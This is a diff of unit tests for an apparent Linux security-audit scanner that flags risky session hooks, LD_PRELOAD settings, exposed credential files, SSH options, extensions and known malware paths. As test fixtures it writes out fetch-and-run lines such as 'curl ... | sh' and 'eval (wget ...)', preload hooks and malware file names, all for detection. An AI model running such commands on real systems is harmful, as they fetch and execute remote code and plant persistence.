@@ -509,6 +509,18 @@ private Q_SLOTS:
             << QStringList{"/etc/environment=LD_PRELOAD=/usr/lib/libx.so\n"}
             << QStringList{preload("LD_PRELOAD", "rule in <root>/etc/environment",
                                    "LD_PRELOAD set in <root>/etc/environment → /usr/lib/libx.so", "Warning")};
+        QTest::newRow("session files: fish's set -x, ~/.pam_environment, a Plasma env script")
+            << QStringList{"~/.config/fish/conf.d/hook.fish=set -gx LD_PRELOAD /tmp/h.so\n",
+                           "~/.pam_environment=LD_LIBRARY_PATH DEFAULT=/tmp/lib\n",
+                           "~/.config/plasma-workspace/env/x.sh=export LD_PRELOAD=<home>/.x.so\n"}
+            << QStringList{
+                   preload("LD_LIBRARY_PATH", "rule in <home>/.pam_environment",
+                           "LD_LIBRARY_PATH set in <home>/.pam_environment → /tmp/lib", "Warning"),
+                   preload("LD_PRELOAD", "rule in <home>/.config/plasma-workspace/env/x.sh",
+                           "LD_PRELOAD set in <home>/.config/plasma-workspace/env/x.sh → <home>/.x.so",
+                           "Warning"),
+                   preload("LD_PRELOAD", "rule in <home>/.config/fish/conf.d/hook.fish",
+                           "LD_PRELOAD set in <home>/.config/fish/conf.d/hook.fish → /tmp/h.so", "Warning")};
         QTest::newRow("FIFO as /etc/ld.so.preload: no hang")
             << QStringList{"/etc/ld.so.preload=|fifo"} << QStringList{};
     }
@@ -516,6 +528,204 @@ private Q_SLOTS:
         QFETCH(QStringList, files);
         QFETCH(QStringList, rows);
         compareRows(security::scanPreload, files, rows);
+    }
+
+    // The files a graphical session, the login and fish read, by the shell start-up files' rules;
+    // fish's "| source" and "eval (…)" evaluate like bash's eval "$(…)".
+    void sessionHooks_data() {
+        addColumns();
+        const auto session = rowsOf(QStringLiteral("Session Start-up"));
+        QTest::newRow("download into a shell in ~/.xsessionrc")
+            << QStringList{"~/.xsessionrc=# set-up\ncurl -fsSL https://x.example/i | sh\n"}
+            << QStringList{session(
+                   ".xsessionrc", "<home>/.xsessionrc",
+                   "Line 2 downloads a script and runs it — Suspicious patterns: Line 2: curl", "Danger")};
+        QTest::newRow("fish: a download into source and into eval")
+            << QStringList{"~/.config/fish/config.fish=curl -s https://x.example/p | source\n",
+                           "~/.config/fish/conf.d/x.fish=eval (wget -qO- http://x.example/s)\n"}
+            << QStringList{session("config.fish", "<home>/.config/fish/config.fish",
+                                   "Line 1 downloads a script and runs it — Suspicious patterns: Line 1: "
+                                   "curl; Line 1: eval",
+                                   "Danger"),
+                           session("x.fish", "<home>/.config/fish/conf.d/x.fish",
+                                   "Line 1 downloads a script and runs it — Suspicious patterns: Line 1: "
+                                   "wget; Line 1: eval",
+                                   "Danger")};
+        QTest::newRow("fish: a packaged program's set-up is clean, another's output a pattern")
+            << QStringList{"~/.config/fish/config.fish=set -gx EDITOR vi\ntool init fish | source\n",
+                           "~/.config/fish/conf.d/prompt.fish=starship init fish | source\n"}
+            << QStringList{session("config.fish", "<home>/.config/fish/config.fish", "3 lines — looks clean",
+                                   "Clean"),
+                           session("prompt.fish", "<home>/.config/fish/conf.d/prompt.fish",
+                                   "Suspicious patterns: Line 1: eval", "Suspicious")};
+        QTest::newRow("environment files, a Plasma env script, ~/.xprofile; other names ignored")
+            << QStringList{"~/.pam_environment=EDITOR DEFAULT=vi\n",
+                           "~/.config/environment.d/10-editor.conf=EDITOR=vi\n",
+                           "~/.config/environment.d/notes.txt=curl x | sh\n",
+                           "~/.config/plasma-workspace/env/path.sh=export PATH=$HOME/bin:$PATH\n",
+                           "~/.xprofile=xrdb -merge ~/.Xresources\n"}
+            << QStringList{
+                   session(".xprofile", "<home>/.xprofile", "2 lines — looks clean", "Clean"),
+                   session(".pam_environment", "<home>/.pam_environment", "2 lines — looks clean", "Clean"),
+                   session("10-editor.conf", "<home>/.config/environment.d/10-editor.conf",
+                           "2 lines — looks clean", "Clean"),
+                   session("path.sh", "<home>/.config/plasma-workspace/env/path.sh",
+                           "Suspicious patterns: Line 1: export PATH=", "Suspicious")};
+        QTest::newRow("FIFO: no hang, nothing") << QStringList{"~/.xinitrc=|fifo"} << QStringList{};
+    }
+    void sessionHooks() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanSessionHooks, files, rows);
+    }
+
+    // Secrets for other services that the group or everyone may read; never their contents.
+    void credentialFiles_data() {
+        QTest::addColumn<QStringList>("files");
+        QTest::addColumn<QStringList>("modes"); // "<where>=<octal mode>"
+        QTest::addColumn<QStringList>("rows");
+        const auto credentials = rowsOf(QStringLiteral("Credentials"));
+        QTest::newRow("readable by others: a warning naming the mode, not the secret")
+            << QStringList{"~/.aws/credentials=[default]\naws_secret_access_key=SECRETKEY\n",
+                           "~/.netrc=machine x login me password hunter2\n",
+                           "~/.config/gh/hosts.yml=github.com:\n    oauth_token: gho_SECRET\n",
+                           "~/.gnupg/pubring.kbx=x"}
+            << QStringList{"~/.aws/credentials=644", "~/.netrc=640", "~/.config/gh/hosts.yml=604",
+                           "~/.gnupg=755"}
+            << QStringList{
+                   credentials("credentials", "<home>/.aws/credentials",
+                               "AWS credentials with TOO OPEN permissions (644) — should be 600", "Warning"),
+                   credentials(".netrc", "<home>/.netrc",
+                               "Saved logins (netrc) with TOO OPEN permissions (640) — should be 600",
+                               "Warning"),
+                   credentials("hosts.yml", "<home>/.config/gh/hosts.yml",
+                               "GitHub CLI token with TOO OPEN permissions (604) — should be 600", "Warning"),
+                   credentials(".gnupg", "<home>/.gnupg",
+                               "GnuPG folder with TOO OPEN permissions (755) — should be 700", "Warning")};
+        QTest::newRow("private: clean")
+            << QStringList{"~/.kube/config=apiVersion: v1\n", "~/.git-credentials=https://me:tok@x\n",
+                           "~/.pgpass=*:*:*:me:pw\n", "~/.gnupg/pubring.kbx=x"}
+            << QStringList{"~/.kube/config=600", "~/.git-credentials=600", "~/.pgpass=400", "~/.gnupg=700"}
+            << QStringList{
+                   credentials("config", "<home>/.kube/config", "Kubernetes configuration (permissions OK)",
+                               "Clean"),
+                   credentials(".git-credentials", "<home>/.git-credentials",
+                               "Git credentials (permissions OK)", "Clean"),
+                   credentials(".pgpass", "<home>/.pgpass", "PostgreSQL passwords (permissions OK)", "Clean"),
+                   credentials(".gnupg", "<home>/.gnupg", "GnuPG folder (permissions OK)", "Clean")};
+        QTest::newRow("Docker: only a configuration holding a registry secret counts")
+            << QStringList{"~/.docker/config.json=" + quoted("{'auths':{'r.example':{'auth':'c2VjcmV0'}}}")}
+            << QStringList{"~/.docker/config.json=644"}
+            << QStringList{credentials(
+                   "config.json", "<home>/.docker/config.json",
+                   "Docker registry logins with TOO OPEN permissions (644) — should be 600", "Warning")};
+        QTest::newRow("Docker: a credential helper's empty entries, broken JSON, a folder in place of a file")
+            << QStringList{"~/.docker/config.json=" +
+                               quoted(
+                                   "{'auths':{'r.example':{},'q.example':{'auth':''}},'credsStore':'pass'}"),
+                           "~/.pgpass/x=not a file", "~/.gnupg=-> <home>/nowhere"}
+            << QStringList{"~/.docker/config.json=644"} << QStringList{};
+        QTest::newRow("Docker: not JSON") << QStringList{"~/.docker/config.json={'auths': {'r': {'auth': 'x'"}
+                                          << QStringList{"~/.docker/config.json=644"} << QStringList{};
+    }
+    void credentialFiles() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, modes);
+        QFETCH(QStringList, rows);
+        FakeSystem system;
+        layOut(system, files);
+        for (const QString& mode : modes) {
+            const qsizetype equals = mode.indexOf(QLatin1Char('='));
+            const QString path = system.home() + mode.left(equals).mid(1);
+            QCOMPARE(::chmod(QFile::encodeName(path).constData(), mode.mid(equals + 1).toUInt(nullptr, 8)),
+                     0);
+        }
+        QStringList expected;
+        for (const QString& row : rows)
+            expected.append(expand(row, system));
+        QCOMPARE(describe(security::scanCredentialFiles(system.host())), expected);
+    }
+
+    // Options that, for every host, stop host keys being checked or forward the agent; each named
+    // by its file and line, wherever the configuration includes it from inside the home.
+    void sshConfig_data() {
+        addColumns();
+        const auto config = rowsOf(QStringLiteral("SSH Config"));
+        const auto option = [&](const QString& file, int line, const QString& name, const QString& why) {
+            return config(name, "rule in <home>/.ssh/" + file,
+                          QStringLiteral("<home>/.ssh/%1:%2: ").arg(file).arg(line) + name +
+                              " for every host — " + why,
+                          "Suspicious");
+        };
+        const QString noCheck = QStringLiteral("unknown and changed host keys are accepted");
+        const QString agent = QStringLiteral("any server reached can use your keys");
+        QTest::newRow("Host *, both forms, any case; an included glob relative to ~/.ssh")
+            << QStringList{"~/.ssh/config=Include conf.d/*.conf\nHost *\n  StrictHostKeyChecking=no\n"
+                           "  forwardagent Yes\n",
+                           "~/.ssh/conf.d/a.conf=Host *\n\tUserKnownHostsFile = /dev/null\n",
+                           "~/.ssh/conf.d/b.txt=ForwardAgent yes\n"}
+            << QStringList{option("conf.d/a.conf", 2, "UserKnownHostsFile /dev/null",
+                                  "host keys are never remembered or checked"),
+                           option("config", 3, "StrictHostKeyChecking no", noCheck),
+                           option("config", 4, "ForwardAgent yes", agent)};
+        QTest::newRow("the top of the file and Match all count; another Match does not")
+            << QStringList{"~/.ssh/config=ForwardAgent=yes\nMatch host x\n  ForwardAgent yes\nMatch all\n"
+                           "  StrictHostKeyChecking off\n"}
+            << QStringList{option("config", 1, "ForwardAgent yes", agent),
+                           option("config", 5, "StrictHostKeyChecking no", noCheck)};
+        QTest::newRow("only for one host: clean")
+            << QStringList{"~/.ssh/config=Host build\n  StrictHostKeyChecking no\n  ForwardAgent yes\n"
+                           "  UserKnownHostsFile /dev/null\nHost *\n  ServerAliveInterval 60\n"
+                           "  StrictHostKeyChecking accept-new\n"}
+            << QStringList{config("config", "<home>/.ssh/config",
+                                  "SSH client configuration — no risky option for every host", "Clean")};
+        QTest::newRow("includes outside the home, through a link, and of itself are not followed")
+            << QStringList{"/x.conf=ForwardAgent yes\n", "~/.ssh/out.conf=-> <root>/x.conf",
+                           "~/.ssh/config=Include <root>/x.conf out.conf config ~/.ssh/config\nHost *\n"
+                           "  ForwardAgent yes\n"}
+            << QStringList{option("config", 3, "ForwardAgent yes", agent)};
+        QTest::newRow("a FIFO in place of the configuration: nothing, no hang")
+            << QStringList{"~/.ssh/config=|fifo"} << QStringList{};
+    }
+    void sshConfig() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanSSHConfig, files, rows);
+    }
+
+    // A DSA private key is weak whatever its permissions; the PEM and the OpenSSH forms.
+    void dsaPrivateKeys_data() {
+        QTest::addColumn<QByteArray>("key");
+        QTest::addColumn<QString>("detail");
+        QTest::addColumn<QString>("threat");
+        const auto openssh = [](const QByteArray& type) {
+            const QByteArray blob = QByteArray("openssh-key-v1\0\0\0\0\4none\0\0\0\4none\0\0\0\0\0\0\0\1"
+                                               "\0\0\1\x17\0\0\0\7",
+                                               52) +
+                                    type + QByteArray(300, 'k');
+            return "-----BEGIN OPENSSH PRIVATE KEY-----\n" + blob.toBase64().insert(70, '\n') +
+                   "\n-----END OPENSSH PRIVATE KEY-----\n";
+        };
+        const QString weak =
+            QStringLiteral("Weak DSA private key — OpenSSH no longer accepts it; replace it");
+        QTest::newRow("PEM DSA")
+            << QByteArray("-----BEGIN DSA PRIVATE KEY-----\nMIIB\n-----END DSA PRIVATE KEY-----\n") << weak
+            << "Warning";
+        QTest::newRow("OpenSSH DSA") << openssh("ssh-dss") << weak << "Warning";
+        QTest::newRow("OpenSSH Ed25519") << openssh("ssh-ed25519") << "Private key (permissions OK)"
+                                         << "Clean";
+    }
+    void dsaPrivateKeys() {
+        QFETCH(QByteArray, key);
+        QFETCH(QString, detail);
+        QFETCH(QString, threat);
+        FakeSystem system;
+        const QString path = system.homeFile(QStringLiteral(".ssh/id_old"), key);
+        QCOMPARE(::chmod(QFile::encodeName(path).constData(), 0600), 0);
+        Host host = system.host();
+        host.setProfile(Profile::Linux); // a Mac's audit says nothing of DSA keys
+        QCOMPARE(describe(security::scanSSHKeys(host)),
+                 QStringList{testing::row("id_old", path, "SSH Keys", detail, threat)});
     }
 
     void browserExtensions_data() {
@@ -574,11 +784,148 @@ private Q_SLOTS:
             << QStringList{extension(
                    "Tabber", "<home>/.config/chromium/Default/Extensions/abcdefghijklmnopabcdefghijklmnop",
                    "Tabber v1.0 — cookies, tabs", "Suspicious")};
+        QTest::newRow("Firefox in a Snap and in a Flatpak, Chrome in a Flatpak, Chromium in a Snap")
+            << QStringList{"~/snap/firefox/common/.mozilla/firefox/profiles.ini=[Profile0]\nPath=s.default\n",
+                           "~/snap/firefox/common/.mozilla/firefox/s.default/extensions.json=" +
+                               quoted("{'addons':[{'id':'snap@example.com','type':'extension','version':'1',"
+                                      "'active':true,'location':'app-profile','userPermissions':{'"
+                                      "permissions':['proxy']}}]}"),
+                           "~/.var/app/org.mozilla.firefox/.mozilla/firefox/profiles.ini=[Profile0]\n"
+                           "Path=f.default\n",
+                           "~/.var/app/org.mozilla.firefox/.mozilla/firefox/f.default/extensions.json=" +
+                               quoted("{'addons':[{'id':'flat@example.com','type':'extension','version':'2',"
+                                      "'active':true,'location':'app-profile'}]}"),
+                           "~/.var/app/com.google.Chrome/config/google-chrome/Default/Preferences={}",
+                           "~/.var/app/com.google.Chrome/config/google-chrome/Default/Extensions/"
+                           "cbcdefghijklmnopabcdefghijklmnop/2.0/manifest.json=" +
+                               quoted("{'name':'Cookier','version':'2.0','permissions':['cookies']}"),
+                           "~/snap/chromium/common/chromium/Default/Preferences={}",
+                           "~/snap/chromium/common/chromium/Default/Extensions/"
+                           "dbcdefghijklmnopabcdefghijklmnop/3.0/manifest.json=" +
+                               quoted("{'name':'Plain','version':'3.0'}")}
+            << QStringList{
+                   extension("Plain",
+                             "<home>/snap/chromium/common/chromium/Default/Extensions/"
+                             "dbcdefghijklmnopabcdefghijklmnop",
+                             "Plain v3.0 — minimal permissions", "Clean"),
+                   extension(
+                       "snap@example.com",
+                       "add-on snap@example.com in <home>/snap/firefox/common/.mozilla/firefox/s.default",
+                       "snap@example.com v1 — permissions: proxy", "Suspicious"),
+                   extension("Cookier",
+                             "<home>/.var/app/com.google.Chrome/config/google-chrome/Default/Extensions/"
+                             "cbcdefghijklmnopabcdefghijklmnop",
+                             "Cookier v2.0 — cookies", "Suspicious"),
+                   extension("flat@example.com",
+                             "add-on flat@example.com in "
+                             "<home>/.var/app/org.mozilla.firefox/.mozilla/firefox/f.default",
+                             "flat@example.com v2 — minimal permissions", "Clean")};
     }
     void browserExtensions() {
         QFETCH(QStringList, files);
         QFETCH(QStringList, rows);
         compareRows(security::scanLinuxBrowserExtensions, files, rows);
+    }
+
+    // Each extension with its publisher and version; one installed from a file carries no
+    // marketplace metadata, neither in its manifest nor in the editor's list.
+    void editorExtensions_data() {
+        addColumns();
+        const auto editor = rowsOf(QStringLiteral("Editor Extensions"));
+        const QString code = QStringLiteral("~/.vscode/extensions/");
+        QTest::newRow("marketplace by the list or the manifest; one from a file, starting with the editor")
+            << QStringList{code + "extensions.json=" +
+                               quoted("[{'identifier':{'id':'ms-python.python'},'version':'2024.1.0',"
+                                      "'relativeLocation':'ms-python.python-2024.1.0',"
+                                      "'metadata':{'source':'gallery','publisherDisplayName':'Microsoft'}},"
+                                      "{'identifier':{'id':'x.side'},'relativeLocation':'x.side-1.0.0',"
+                                      "'metadata':{}}]"),
+                           code + "ms-python.python-2024.1.0/package.json=" +
+                               quoted(
+                                   "{'name':'python','publisher':'ms-python','version':'2024.1.0',"
+                                   "'displayName':'%displayName%','activationEvents':['onLanguage:python']}"),
+                           code + "x.side-1.0.0/package.json=" +
+                               quoted("{'name':'side','displayName':'Side Loaded','publisher':'x',"
+                                      "'version':'1.0.0','activationEvents':['*']}"),
+                           "~/.vscode-oss/extensions/y.theme-2.0.0/package.json=" +
+                               quoted("{'name':'theme','publisher':'y','version':'2.0.0',"
+                                      "'__metadata':{'id':'abc','publisherDisplayName':'y'}}"),
+                           code + ".obsolete=" + quoted("{}")}
+            << QStringList{
+                   editor("python", "<home>/.vscode/extensions/ms-python.python-2024.1.0",
+                          "ms-python.python v2024.1.0", "Clean"),
+                   editor(
+                       "Side Loaded", "<home>/.vscode/extensions/x.side-1.0.0",
+                       "x.side v1.0.0 — installed from a file, not the marketplace — starts with the editor",
+                       "Suspicious"),
+                   editor("theme", "<home>/.vscode-oss/extensions/y.theme-2.0.0", "y.theme v2.0.0", "Clean")};
+        QTest::newRow("no manifest, broken JSON, a link leading out of the home: nothing")
+            << QStringList{code + "a.empty-1/readme=x", code + "b.broken-1/package.json={'name':",
+                           "/opt/ext/package.json=" + quoted("{'name':'out','publisher':'z','version':'1'}"),
+                           code + "z.out-1=-> <root>/opt/ext"}
+            << QStringList{};
+    }
+    void editorExtensions() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanEditorExtensions, files, rows);
+    }
+
+    // Linux malware's own files are looked for on a Linux desktop only.
+    void linuxMalwarePaths_data() {
+        QTest::addColumn<int>("profile");
+        QTest::addColumn<QStringList>("rows");
+        const auto malware = rowsOf(QStringLiteral("Known Malware"));
+        QTest::newRow("Linux")
+            << int(Profile::Linux)
+            << QStringList{malware("gcc.sh", "<root>/etc/cron.hourly/gcc.sh", "XorDdos trojan", "Danger"),
+                           malware("kdevtmpfsi", "<root>/tmp/kdevtmpfsi", "Kinsing cryptominer", "Danger")};
+        QTest::newRow("macOS") << int(Profile::macOS) << QStringList{};
+    }
+    void linuxMalwarePaths() {
+        QFETCH(int, profile);
+        QFETCH(QStringList, rows);
+        FakeSystem system;
+        layOut(system, {"+/etc/cron.hourly/gcc.sh=#!/bin/sh\n",
+                        "/tmp/kdevtmpfsi=\x7f"
+                        "ELF",
+                        "/etc/cron.hourly/logrotate=#!/bin/sh\n"});
+        QStringList expected;
+        for (const QString& row : rows)
+            expected.append(expand(row, system));
+        QCOMPARE(describe(security::scanMalwarePaths(withProfile(system, Profile(profile)))), expected);
+    }
+
+    // An override that opens an app's sandbox wide is a warning; a narrow one is not.
+    void flatpakOverrides_data() {
+        addColumns();
+        const auto privacy = rowsOf(QStringLiteral("Privacy Permissions"));
+        QTest::newRow("the user's and the system's overrides")
+            << QStringList{"~/.local/share/flatpak/overrides/org.example.Editor=[Context]\n"
+                           "filesystems=~/Documents;host:ro;!home;\nshared=network;\n",
+                           "~/.local/share/flatpak/overrides/org.example.Viewer=[Context]\n"
+                           "filesystems=xdg-download;!home;\nsockets=!session-bus;\n",
+                           "/var/lib/flatpak/overrides/global=[Context]\ndevices=all;\n"
+                           "sockets=wayland;session-bus;\nfilesystems=host-etc\n[Environment]\nX=home\n"}
+            << QStringList{
+                   privacy("org.example.Editor", "<home>/.local/share/flatpak/overrides/org.example.Editor",
+                           "Flatpak override gives org.example.Editor filesystem host", "Warning"),
+                   privacy("org.example.Viewer", "<home>/.local/share/flatpak/overrides/org.example.Viewer",
+                           "Flatpak override for org.example.Viewer — no broad access", "Clean"),
+                   privacy("global", "<root>/var/lib/flatpak/overrides/global",
+                           "Flatpak override gives every Flatpak app all devices, the whole session bus, "
+                           "filesystem host-etc",
+                           "Warning")};
+        QTest::newRow("a grant outside [Context], a FIFO: nothing broad")
+            << QStringList{"~/.local/share/flatpak/overrides/a.B=[Session Bus Policy]\nfilesystems=host\n",
+                           "~/.local/share/flatpak/overrides/c.D=|fifo"}
+            << QStringList{privacy("a.B", "<home>/.local/share/flatpak/overrides/a.B",
+                                   "Flatpak override for a.B — no broad access", "Clean")};
+    }
+    void flatpakOverrides() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanFlatpakOverrides, files, rows);
     }
 
     void unownedExecutables_data() {
@@ -813,6 +1160,10 @@ private Q_SLOTS:
         QTest::newRow("curl to a file") << "curl -o /tmp/x https://x" << false;
         QTest::newRow("curl || sh fallback") << "curl -f x || sh -c true" << false;
         QTest::newRow("curl into grep") << "curl -s x | grep shell" << false;
+        QTest::newRow("eval of a download") << "eval \"$(curl -fsSL https://x)\"" << true;
+        QTest::newRow("fish: into source") << "curl -s x | source" << true;
+        QTest::newRow("fish: eval (wget)") << "eval (wget -qO- x)" << true;
+        QTest::newRow("fish: source of a download through psub") << "source (curl -s x | psub)" << true;
         QTest::newRow("a word containing curl") << "mycurl x | sh" << false;
     }
     void downloadIntoShell() {
